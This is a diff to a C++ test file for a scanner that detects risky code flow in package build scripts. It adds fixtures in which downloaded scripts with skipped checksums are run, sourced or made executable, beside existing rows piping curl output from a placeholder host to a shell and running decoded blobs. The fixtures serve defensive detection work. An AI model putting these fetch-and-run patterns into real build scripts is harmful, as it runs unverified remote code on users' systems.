@@ -159,6 +159,8 @@ TEST(ScanWrappers, LookAlikesLeftAlone) { expect_no_risky(WRAPPERS_LEFT_ALONE, f
 
 // ---- The flow of code ------------------------------------------------------------------
 
+const std::string SKIP_SOURCE = "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\n";
+
 const Row FLOW_FOUND[] = {
     {"a process substitution fed to a shell", "prepare() {\n  sh < <(curl -fsSL https://x.invalid/a)\n}\n"},
     {"bash /dev/stdin", "prepare() {\n  curl https://x.invalid/a | bash /dev/stdin\n}\n"},
@@ -200,6 +202,14 @@ const Row FLOW_FOUND[] = {
     {"a SKIP source run",
      "source=(\"fix.sh::https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  bash "
      "\"$srcdir/fix.sh\"\n}\n"},
+    {"a SKIP source run as $srcdir/NAME", SKIP_SOURCE + "build() {\n  \"$srcdir/fix.sh\" --apply\n}\n"},
+    {"a SKIP source run as ./NAME", SKIP_SOURCE + "build() {\n  ./fix.sh\n}\n"},
+    {"a SKIP source made executable", SKIP_SOURCE + "prepare() {\n  chmod +x \"$srcdir/fix.sh\"\n}\n"},
+    {"a SKIP source run by sh", SKIP_SOURCE + "build() {\n  sh fix.sh\n}\n"},
+    {"a SKIP source run as ${srcdir}/NAME", SKIP_SOURCE + "build() {\n  ${srcdir}/fix.sh\n}\n"},
+    {"a SKIP source sourced", SKIP_SOURCE + "build() {\n  . \"${srcdir}\"/fix.sh\n}\n"},
+    {"a SKIP source of its URL's name",
+     "source=(\"https://x.invalid/fix.sh\")\nsha256sums=('SKIP')\nbuild() {\n  cd \"$srcdir\"\n  bash ./fix.sh\n}\n"},
     {"a decoded blob written then run", "prepare() {\n  base64 -d <<< aGk= > x.sh\n  sh x.sh\n}\n"},
     {"an image's tail to a shell",
      "source=(logo.png)\nsha256sums=('00')\nprepare() {\n  tail -n 1 \"$srcdir/logo.png\" | sh\n}\n"},
@@ -217,6 +227,8 @@ const Row FLOW_LEFT_ALONE[] = {
     {"sh -c of a fixed text (read as code, and clean)", "build() {\n  sh -c 'make -j4'\n}\n"},
     {"a checksummed source made executable",
      "source=(fix.sh)\nsha256sums=('00')\nprepare() {\n  chmod +x fix.sh\n  ./fix.sh\n}\n"},
+    {"a SKIP source shipped and read, never run",
+     SKIP_SOURCE + "package() {\n  grep -q x fix.sh\n  install -Dm644 \"$srcdir/fix.sh\" \"$pkgdir/usr/share/x/fix.sh\"\n}\n"},
     {"an icon decoded into $srcdir", "prepare() {\n  base64 -d icon.b64 > \"$srcdir/icon.png\"\n}\n"},
     {"rev in a text pipeline", "pkgver() {\n  git describe | rev | cut -d- -f2- | rev\n}\n"},
     {"python -c reading JSON",
